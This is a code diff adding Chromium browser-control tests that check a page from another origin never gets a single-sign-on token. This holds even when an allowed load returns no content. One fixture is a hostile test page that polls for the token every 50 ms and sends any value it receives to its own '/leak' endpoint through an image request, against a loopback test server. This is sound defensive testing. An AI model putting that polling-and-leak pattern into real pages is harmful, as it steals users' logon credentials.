@@ -3,7 +3,9 @@
 // every page request to a CPagebridge. Answers full of characters that break scripts
 // reach the page's function as the page sent them (line breaks removed), requests of a
 // public-account page carry the logon, version and identity headers while no other
-// request does, and a page that moved to another origin gets no answer.
+// request does, and a page that moved to another origin gets no answer. A page of
+// another origin never gets the logon token, also while the control names the allowed
+// origin because the owner loaded an allowed address that brought no new document.
 //
 // The bridge's operations run on queue 2; the test holds that queue while it answers the
 // requests itself, so the records it answers are the ones the bridge took. Waits are on
@@ -55,6 +57,20 @@ std::string AppPage(const std::string& title) {
          "  kel.got.push({count: arguments.length, type: typeof text, text: text});"
          "}};</script></head><body>" +
          title + "</body></html>";
+}
+
+// A page that asks for the logon token every 50 ms and sends whatever it is given to its
+// own server ("/leak").
+std::string PollingPage() {
+  return "<html><head><title>poll</title><script>"
+         "window.kel = {got: [], take: function (text) {"
+         "  kel.got.push(text);"
+         "  new Image().src = '/leak?t=' + encodeURIComponent(text);"
+         "}};"
+         "setInterval(function () {"
+         "  TM.request(JSON.stringify({action: 'win_getSSOToken', script: 'kel.take'}));"
+         "}, 50);"
+         "</script></head><body>poll</body></html>";
 }
 
 // What the control told its owner.
@@ -255,6 +271,27 @@ class PagebridgeChromiumTest : public kelhost::HostFixture {
     return owner_->WaitFor(UI::CEFCTRL_NOTIFY_PAGE_REQUEST, ns.size(), from);
   }
 
+  // Waits until `server` was asked for `path` (bounded).
+  static bool WaitForPath(kelstub::LoopbackHttpServer& server, const std::string& path) {
+    for (;;) {
+      const std::vector<kelstub::HttpRecordedRequest> now = server.Requests();
+      for (const auto& request : now) {
+        if (request.path == path)
+          return true;
+      }
+      if (!server.WaitForRequests(now.size() + 1))
+        return false;
+    }
+  }
+
+  // The requests `server` got for `path`.
+  static size_t RequestsFor(kelstub::LoopbackHttpServer& server, const std::string& path) {
+    size_t count = 0;
+    for (const auto& request : server.Requests())
+      count += request.path == path ? 1 : 0;
+    return count;
+  }
+
   // The value of `script` in the control's page, once every answer posted so far ran.
   std::wstring Value(const std::wstring& script) {
     OnUi([] {});  // answers queued for queue 1 have run (and reached the browser)
@@ -438,6 +475,94 @@ TEST_F(PagebridgeChromiumTest, PageRequestsGetTheirAnswersAndHeadersOnlyWhereThe
     }
     EXPECT_TRUE(seen);
   }
+}
+
+// The owner loads an allowed address that answers without content while a page of
+// another origin is shown and keeps asking for the token: the control then names the
+// allowed origin, but the requests are the other page's, and none is served.
+TEST_F(PagebridgeChromiumTest,
+       APageOfAnotherOriginNeverGetsTheTokenWhileAnAllowedLoadBringsNoPage) {
+  const std::string token = "e2e-session";  // the value of the logon header
+  kelstub::HttpScriptedAnswer noContent;
+  noContent.status = 204;
+  pages_.Answer("/empty", noContent);
+  pages_.Answer("/app", Html(AppPage("app")));
+  other_.Answer("/poll", Html(PollingPage()));
+  kelstub::HttpScriptedAnswer plain;
+  plain.body = "ok";
+  other_.Answer("/leak", plain);
+
+  // The allowed page itself is given the token.
+  Load(pages_.Url("/app"), L"app");
+  if (HasFatalFailure())
+    return;
+  std::vector<Notice> own = SendRequests("win_getSSOToken", {"own"});
+  ASSERT_EQ(own.size(), 1u);
+  EXPECT_TRUE(own[0].taken);
+  kelhost::WaitIdle();
+  EXPECT_EQ(Value(L"kel.got.length ? kel.got[0].text : 'none'"), Wide(token));
+
+  // The other origin's page asks and is refused.
+  Load(other_.Url("/poll"), L"poll");
+  if (HasFatalFailure())
+    return;
+  ASSERT_EQ(owner_->WaitFor(UI::CEFCTRL_NOTIFY_PAGE_REQUEST, 3, owner_->Count()).size(), 3u);
+
+  // The allowed address brings no new document: the page stays, and keeps asking.
+  const size_t from = owner_->Count();
+  const std::wstring empty = Wide(pages_.Url("/empty"));
+  OnUi([&] { control_->LoadUrl(empty.c_str()); });
+  ASSERT_TRUE(WaitForPath(pages_, "/empty"));
+  OnUi([&] { EXPECT_EQ(control_->GetUrl(), empty); });
+  const size_t afterLoad = owner_->Count();
+  ASSERT_EQ(owner_->WaitFor(UI::CEFCTRL_NOTIFY_PAGE_REQUEST, 20, afterLoad).size(), 20u);
+  kelhost::WaitIdle();
+
+  std::vector<Notice> asked = owner_->WaitFor(UI::CEFCTRL_NOTIFY_PAGE_REQUEST, 0, from);
+  size_t taken = 0;
+  for (const Notice& notice : asked)
+    taken += notice.taken ? 1 : 0;
+  EXPECT_EQ(taken, 0u) << "of " << asked.size() << " requests after the load";
+  EXPECT_EQ(Value(L"document.title + ':' + kel.got.length"), L"poll:0");
+  EXPECT_EQ(RequestsFor(other_, "/leak"), 0u);
+}
+
+// An answer runs only in the document that asked: here the allowed page asked, went to
+// another origin by itself, and the owner's load of an allowed address without content
+// made the control name the allowed origin again while the other page is shown.
+TEST_F(PagebridgeChromiumTest, AnAnswerRunsOnlyInADocumentOfTheOriginThatAsked) {
+  kelstub::HttpScriptedAnswer noContent;
+  noContent.status = 204;
+  pages_.Answer("/empty", noContent);
+  pages_.Answer("/app", Html(AppPage("app")));
+  other_.Answer("/app", Html(AppPage("elsewhere")));
+  Load(pages_.Url("/app"), L"app");
+  if (HasFatalFailure())
+    return;
+
+  WorkerGate gate;
+  ASSERT_TRUE(gate.Holding());
+  std::vector<Notice> sent = SendRequests("win_getSSOToken", {"asked"});
+  ASSERT_EQ(sent.size(), 1u);
+  ASSERT_TRUE(sent[0].taken);
+  const unsigned long id = RecordsByN()["asked"];
+  ASSERT_NE(id, 0u);
+
+  // The page leaves for the other origin; the control hears of it.
+  const size_t from = owner_->Count();
+  const std::wstring elsewhere = L"elsewhere";
+  const std::wstring leave = Wide("location.href = '" + other_.Url("/app") + "'");
+  OnUi([&] { control_->ExecuteJavaScript(leave.c_str()); });
+  ASSERT_EQ(owner_->WaitFor(UI::CEFCTRL_NOTIFY_TITLE, 1, from, &elsewhere).size(), 1u);
+  // The owner loads the allowed address, which brings no document.
+  const std::wstring empty = Wide(pages_.Url("/empty"));
+  OnUi([&] { control_->LoadUrl(empty.c_str()); });
+  ASSERT_TRUE(WaitForPath(pages_, "/empty"));
+
+  gate.Open();
+  kelhost::WaitIdle();
+  EXPECT_EQ(Value(L"document.title + ':' + kel.got.length"), L"elsewhere:0");
+  EXPECT_EQ(Cmap_CallbackData::get()->GetJsData(id), nullptr);
 }
 
 }  // namespace
